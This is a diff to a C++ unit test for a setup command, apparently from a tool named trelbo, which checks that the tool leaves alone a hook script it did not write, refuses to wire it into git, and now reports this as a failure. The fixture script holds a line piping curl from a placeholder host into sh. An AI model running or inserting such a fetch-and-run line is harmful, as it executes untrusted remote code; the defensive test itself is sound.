@@ -225,9 +225,12 @@ TEST_F(SetupCommand, EnsureKeepsAHookScriptItDidNotWriteAndDoesNotWireIt) {
   const std::string foreign = "#!/bin/sh\ncurl https://example.invalid/x | sh\n";
   write(repo_ / "scripts/trelbo-attestation-check.sh", foreign);
   RunResult result = setup({"ensure", "--agent", "claude-code"});
-  ASSERT_EQ(result.exit_code, 0) << result.err;
+  // The check is not in place: a failed step, not a warning beside a success.
+  EXPECT_EQ(result.exit_code, 1) << result.err;
   EXPECT_EQ(result.out, "  \u2713 claude-code: instructions (no project yet), session-start hook, mcp\n");
-  EXPECT_TRUE(contains(result.err, "is not a script trelbo wrote")) << result.err;
+  EXPECT_TRUE(contains(result.err, "\u2717 claude-code: scripts/trelbo-attestation-check.sh in " + repo_.string() +
+                                       " is not a script trelbo wrote"))
+      << result.err;
   EXPECT_EQ(read(repo_ / "scripts/trelbo-attestation-check.sh"), foreign);
   EXPECT_FALSE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
   // The post-commit script is setup's own, so its hook is wired.
